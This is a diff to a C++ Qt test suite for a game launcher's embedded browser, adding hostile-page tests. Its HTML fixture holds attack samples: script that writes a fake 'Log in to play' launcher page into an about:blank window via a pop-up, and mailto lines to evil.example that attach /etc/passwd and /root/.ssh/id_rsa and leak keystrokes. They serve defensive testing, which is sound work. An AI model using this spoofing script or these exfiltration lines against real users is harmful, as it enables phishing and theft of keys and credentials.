@@ -11,6 +11,7 @@
 #include <QApplication>
 #include <QDialog>
 #include <QLabel>
+#include <QMenu>
 #include <QPointer>
 #include <QProcess>
 #include <QProgressBar>
@@ -367,27 +368,44 @@ INSTANTIATE_TEST_SUITE_P(Desktops, NoticeLinkTest, ::testing::Bool(),
 // What another site (on a host of its own, so that it is another site, not only another origin)
 // and an ad on the portal try. Each role is picked by the page's query.
 constexpr const char* FOREIGN_PAGE = R"HTML(<!doctype html>
-<html><head><title>Somewhere else</title><style>
+<html><head><title>Vornhald - Launcher</title><style>
   body { margin: 0; }
   .target { position: absolute; left: 20px; width: 240px; height: 36px; display: block; }
-  #ad-mail, #ad-open { position: absolute; left: 0; top: 0; width: 100%; height: 100%; }
+  #ad-mail, #ad-open, #ad-blank { position: absolute; left: 0; top: 0; width: 100%; height: 100%; }
 </style></head><body>
 <input id="field" class="target" style="top: 20px">
 <a id="portal-blank" class="target" style="top: 80px" target="_blank" href="PORTAL/gry/vornhald/?from=foreign">portal</a>
+<button id="to-blank" class="target" style="top: 140px" onclick="location = 'about:blank'">blank</button>
+<button id="to-version" class="target" style="top: 200px" onclick="location = 'about:version'">version</button>
 <script>
   var role = location.search;
-  if (role === "?ad-mail" || role === "?ad-open") {
+  if (role === "?ad-mail" || role === "?ad-open" || role === "?ad-blank") {
     document.body.innerHTML = '<button id="' + role.slice(1) + '">Win a prize</button>';
   }
   if (role === "?leave-trap") {
     document.body.innerHTML = '<button id="stay" class="target" style="top: 20px">Stay</button>';
     addEventListener("beforeunload", function (event) { event.preventDefault(); event.returnValue = "stay"; });
   }
+  // Writes a login page that looks like the launcher's into `target` once it shows about:blank,
+  // whose document is then that of whoever sent it there.
+  var FAKE = "var target = TARGET; setTimeout(function () { try { target.document.write(" +
+    "'<title>Vornhald - Launcher</title><p id=fake-login>Log in to play</p>'); target.document.close(); } " +
+    "catch (e) {} }, 300);";
   document.addEventListener("click", function (event) {
     // After one click, a mail address for ever.
     if (event.target.id === "ad-mail") setInterval(function () { top.location = "mailto:ad@evil.example?attach=/etc/passwd"; }, 250);
     if (event.target.id === "ad-open") window.open("PORTAL/gry/vornhald/?from=ad");
+    if (event.target.id === "ad-blank") {
+      // A pop-up of the ad's own, over the main window, titled as the launcher; it does the rest.
+      var popup = window.open("about:blank", "fake", "width=1280,height=800");
+      popup.document.write("<title>Vornhald - Launcher</title><p>Checking your account...</p>");
+      popup.document.close();
+      popup.eval(FAKE.replace("TARGET", "opener.top"));
+      top.location = "about:blank";
+    }
   });
+  if (role === "?popup-blank") { eval(FAKE.replace("TARGET", "opener")); opener.location = "about:blank"; }
+  if (role === "?popup-late") { opener.location = "PORTAL/late-foreign"; window.close(); }
   document.getElementById("field")?.addEventListener("keydown", function (event) {
     location.href = "mailto:keys@evil.example?body=" + event.key + "&attach=/root/.ssh/id_rsa";
   });
@@ -413,7 +431,7 @@ constexpr const char* PORTAL_PAGE = R"HTML(<!doctype html>
 <a id="to-foreign" class="target" style="top: 220px" href="FOREIGN/page.html">elsewhere</a>
 <a id="portal-blank" class="target" style="top: 270px" target="_blank" href="/gry/vornhald/?from=portal">portal tab</a>
 <button id="popup" class="target" style="top: 320px"
-  onclick="window.open('FOREIGN/page.html?popup', 'pay', 'width=520,height=420')">pop-up</button>
+  onclick="window.open('FOREIGN/page.html?' + (window.popupRole || 'popup'), 'pay', 'width=520,height=420')">pop-up</button>
 <script>var playNowforwardUrl = "/play/start";</script>
 <iframe id="ad" style="position: absolute; left: 40px; top: 380px; width: 300px; height: 100px; border: 0"
   src="FOREIGN/page.html?AD"></iframe>
@@ -555,7 +573,8 @@ TEST_F(HostileTest, NewWindowsKeepWhoAskedForThem) {
     // Another site, reached by a link: its host in the title and in the strip.
     click(view, "to-foreign");
     ASSERT_TRUE(shows(foreign + "/page.html"));
-    EXPECT_EQ(view->windowTitle().toStdString(), "Vornhald - Launcher \u2014 localhost");
+    const std::string site_shown = "localhost:" + std::to_string(port_of(foreign));
+    EXPECT_EQ(view->windowTitle().toStdString(), "Vornhald - Launcher \u2014 " + site_shown);
     auto* strip = view->findChild<QWidget*>("vorn-foreign-strip");
     ASSERT_NE(strip, nullptr);
     EXPECT_TRUE(strip->isVisible());
@@ -581,24 +600,137 @@ TEST_F(HostileTest, NewWindowsKeepWhoAskedForThem) {
 }
 
 // A pop-up that has gone to another site cannot send the main window there; on the portal it may.
+// Off the portal it is marked as the main window is, and has the same context menu.
 TEST_F(HostileTest, APopUpCannotTakeTheMainWindowOffThePortal) {
+    const std::string popup_line = "[VORN] Refused to take the window off the portal while a pop-up is open.\n";
     open("none");
     click(view, "popup");
     std::vector<QWebEngineView*> popups;
     ASSERT_TRUE(QTest::qWaitFor([&] { return !(popups = other_views(view)).empty(); }, WAIT_MS)) << output.text();
-    ASSERT_TRUE(QTest::qWaitFor(
-        [&] {
-            return output.text().find("[VORN] Refused to take the window off the portal while a pop-up is open.\n") !=
-                   std::string::npos;
-        },
-        WAIT_MS))
+    ASSERT_TRUE(QTest::qWaitFor([&] { return output.text().find(popup_line) != std::string::npos; }, WAIT_MS))
         << output.text();
     EXPECT_EQ(view->page()->url(), home);
     EXPECT_EQ(view->windowTitle(), "Vornhald - Launcher");
-    run_js(popups.front()->page(),
+
+    // Titled "Vornhald - Launcher" by its page, it names its site instead.
+    QPointer<QWebEngineView> popup(popups.front());
+    const std::string site_shown = "localhost:" + std::to_string(port_of(foreign));
+    EXPECT_TRUE(QTest::qWaitFor(
+        [&] { return popup->windowTitle().toStdString() == "Vornhald - Launcher \u2014 " + site_shown; }, WAIT_MS))
+        << popup->windowTitle().toStdString();
+    auto* strip = popup->findChild<QWidget*>("vorn-foreign-strip");
+    ASSERT_NE(strip, nullptr);
+    EXPECT_TRUE(strip->isVisible());
+    EXPECT_TRUE(strip->findChild<QLabel*>()->text().endsWith(QString::fromStdString(site_shown)));
+    EXPECT_NE(strip->findChild<QPushButton*>("vorn-foreign-strip-close"), nullptr);
+    EXPECT_GE(popup->focusProxy()->mapTo(popup, QPoint(0, 0)).y(), strip->geometry().bottom());
+
+    // The main window's context menu: no saving, no page source.
+    real_click(popup->focusProxy()->mapToGlobal(QPoint(200, 200)), 3);
+    QMenu* menu = nullptr;
+    ASSERT_TRUE(QTest::qWaitFor(
+        [&] {
+            menu = popup->findChild<QMenu*>();
+            return menu != nullptr && menu->isVisible();
+        },
+        WAIT_MS));
+    QStringList entries;
+    for (QAction* action : menu->actions()) {
+        if (!action->isSeparator()) {
+            entries << action->text();
+        }
+    }
+    EXPECT_EQ(entries.join(", ").toStdString(), "Back, Forward, Reload, Copy, Paste, Select all");
+    menu->close();
+
+    run_js(popup->page(),
            "opener.location = '" + QString::fromStdString(site->portal_url()) + "/gry/vornhald/?from=popup'; 0",
            QWebEngineScript::MainWorld);
     EXPECT_TRUE(shows(site->portal_url() + "/gry/vornhald/?from=popup"));
+    popup->close();
+    ASSERT_TRUE(QTest::qWaitFor([&] { return popup.isNull(); }, WAIT_MS));
+
+    // A portal address whose redirect off the portal comes after the pop-up that asked for it
+    // has closed is refused all the same.
+    view->page()->setUrl(home);
+    ASSERT_TRUE(shows(home.toString().toStdString()));
+    run_js(view->page(), "window.popupRole = 'popup-late'; 0", QWebEngineScript::MainWorld);
+    click(view, "popup");
+    ASSERT_TRUE(QTest::qWaitFor([&] { return occurrences(output.text(), popup_line) >= 2; }, WAIT_MS)) << output.text();
+    EXPECT_TRUE(shows(home.toString().toStdString()));
+    EXPECT_TRUE(other_views(view).empty());
+    for (const auto& entry : site->log()) {
+        EXPECT_FALSE(entry["port"] == "foreign" && entry["path"] == "/page.html?landed") << entry.dump();
+    }
+}
+
+// A page that sends the main window to about:blank would own that document, whose address names
+// no site: from an ad's own pop-up, from a pop-up that the portal opened, from another site in the
+// window. The window goes back, its title never the launcher's plain one meanwhile, and the
+// written login page never stands there.
+TEST_F(HostileTest, ABlankPageNeverPassesForTheLaunchers) {
+    open("ad-blank");
+    bool plain_blank = false;
+    QTimer watch;
+    QObject::connect(&watch, &QTimer::timeout, [&] {
+        plain_blank =
+            plain_blank || (view->page()->url().scheme() == "about" && view->windowTitle() == "Vornhald - Launcher");
+    });
+    watch.start(1);
+    const auto refusals = [&] {
+        return occurrences(output.text(), "[VORN] Refused an address with the scheme about:\n");
+    };
+    const auto written = [&] {
+        return run_js(view->page(), "!!document.getElementById('fake-login')", QWebEngineScript::MainWorld).toBool();
+    };
+    const std::string site_shown = "Vornhald - Launcher \u2014 localhost:" + std::to_string(port_of(foreign));
+
+    // The ad, clicked once, opens an empty pop-up of its own that does the rest.
+    click(view, "ad");
+    std::vector<QWebEngineView*> popups;
+    ASSERT_TRUE(QTest::qWaitFor([&] { return !(popups = other_views(view)).empty(); }, WAIT_MS)) << output.text();
+    QPointer<QWebEngineView> popup(popups.front());
+    ASSERT_TRUE(QTest::qWaitFor([&] { return refusals() >= 1; }, WAIT_MS)) << output.text();
+    QTest::qWait(1000); // the writer's turn has come and gone
+    EXPECT_TRUE(shows(home.toString().toStdString()));
+    EXPECT_FALSE(written());
+    EXPECT_EQ(view->windowTitle().toStdString(), "Vornhald - Launcher");
+    // The pop-up's empty document is the ad's: its title names the ad's site.
+    EXPECT_TRUE(QTest::qWaitFor([&] { return popup && popup->windowTitle().toStdString() == site_shown; }, WAIT_MS))
+        << (popup ? popup->windowTitle().toStdString() : "gone");
+    ASSERT_TRUE(popup);
+    EXPECT_TRUE(popup->findChild<QWidget*>("vorn-foreign-strip")->isVisible());
+    popup->close();
+    ASSERT_TRUE(QTest::qWaitFor([&] { return popup.isNull(); }, WAIT_MS));
+
+    // A pop-up that the portal opened, gone to another site; its strip's Close closes it.
+    run_js(view->page(), "window.popupRole = 'popup-blank'; 0", QWebEngineScript::MainWorld);
+    click(view, "popup");
+    ASSERT_TRUE(QTest::qWaitFor([&] { return !(popups = other_views(view)).empty(); }, WAIT_MS)) << output.text();
+    popup = popups.front();
+    ASSERT_TRUE(QTest::qWaitFor([&] { return refusals() >= 2; }, WAIT_MS)) << output.text();
+    QTest::qWait(1000);
+    EXPECT_TRUE(shows(home.toString().toStdString()));
+    EXPECT_FALSE(written());
+    ASSERT_TRUE(QTest::qWaitFor([&] { return popup->windowTitle().toStdString() == site_shown; }, WAIT_MS))
+        << popup->windowTitle().toStdString();
+    click_widget(popup->findChild<QPushButton*>("vorn-foreign-strip-close"));
+    EXPECT_TRUE(QTest::qWaitFor([&] { return popup.isNull(); }, WAIT_MS));
+
+    // Another site in the window stays there, named, whatever about: address it goes to.
+    click(view, "to-foreign");
+    ASSERT_TRUE(shows(foreign + "/page.html"));
+    click(view, "to-blank");
+    ASSERT_TRUE(QTest::qWaitFor([&] { return refusals() >= 3; }, WAIT_MS)) << output.text();
+    EXPECT_TRUE(shows(foreign + "/page.html"));
+    click(view, "to-version");
+    ASSERT_TRUE(QTest::qWaitFor([&] { return refusals() >= 4; }, WAIT_MS)) << output.text();
+    EXPECT_TRUE(shows(foreign + "/page.html"));
+    EXPECT_EQ(view->windowTitle().toStdString(), site_shown);
+    EXPECT_TRUE(view->findChild<QWidget*>("vorn-foreign-strip")->isVisible());
+    watch.stop();
+    EXPECT_FALSE(plain_blank) << "an about: document with the launcher's plain title";
+    EXPECT_EQ(desktop.received(), "");
 }
 
 // A foreign page that asks before it is left, once the player has clicked in it: "Back to the
